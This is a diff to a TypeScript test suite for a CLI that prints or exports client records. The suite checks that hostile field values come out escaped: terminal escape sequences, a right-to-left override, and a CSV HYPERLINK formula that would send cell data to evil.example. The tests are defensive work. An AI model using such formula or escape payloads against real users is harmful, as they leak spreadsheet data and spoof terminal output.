@@ -128,12 +128,17 @@ describe('texts as they are printed', () => {
 describe('from the local server and its file', () => {
   let server: FirestoreServer;
   const dataFile = path.join(tempDir(), 'data.sqlite');
+  // Four digits, as the rules require of what the app writes.
+  const APP_PIN = '7319';
 
   beforeAll(async () => {
     server = await startTestServer(dataFile);
     // Through the owner path: the rules for the app's writes play no part in what is shown.
     const writes = [clienteWrite('hostil', restFields(HOSTILE))];
     expect((await commit(server, writes, owner(server))).status).toBe(200);
+    // And one as the app writes it, through the rules.
+    const app = [clienteWrite('clienteUm', restFields({ ...CLIENTE, pin: APP_PIN }))];
+    expect((await commit(server, app)).status).toBe(200);
   });
   afterAll(() => server.close());
 
@@ -144,13 +149,16 @@ describe('from the local server and its file', () => {
   });
 
   test.each([
-    ['the server, a table', [], false],
-    ['the server, CSV', ['--csv'], true],
-    ['the file, a table', ['--data', dataFile], false],
-    ['the file, CSV', ['--data', dataFile, '--csv'], true],
-  ])('%s: nothing raw, no formula', async (_, args, csv) => {
+    ['the server, a table', [], false, false],
+    ['the server, CSV', ['--csv'], true, false],
+    ['the file, a table', ['--data', dataFile], false, false],
+    ['the file, CSV', ['--data', dataFile, '--csv'], true, false],
+    ['the file, CSV with the PIN', ['--data', dataFile, '--csv', '--show-pin'], true, true],
+  ])('%s: nothing raw, no formula', async (_, args, csv, showsPin) => {
     const { code, stdout } = await run(args as string[], env());
     expect(code).toBe(0);
+    for (const id of ['hostil', 'clienteUm']) expect(stdout).toContain(id);
+    expect(stdout).toContain(CLIENTE.email);
     expect(stdout).not.toMatch(RAW_UNSAFE);
     expect(stdout).toContain('Ana\\u202eoãJ');
     expect(stdout).toContain('\\u001b]0;owned\\u0007\\u001b[2J');
@@ -158,7 +166,7 @@ describe('from the local server and its file', () => {
       expect(stdout).toContain(`"'=HYPERLINK(""https://evil.example/?""&A1,""ver"")"`);
       expect(stdout).toContain(`"'+5511987654321"`);
     }
-    expect(stdout).not.toContain(PIN);
+    for (const pin of [PIN, APP_PIN]) expect(stdout.includes(pin)).toBe(showsPin);
   });
 });
 
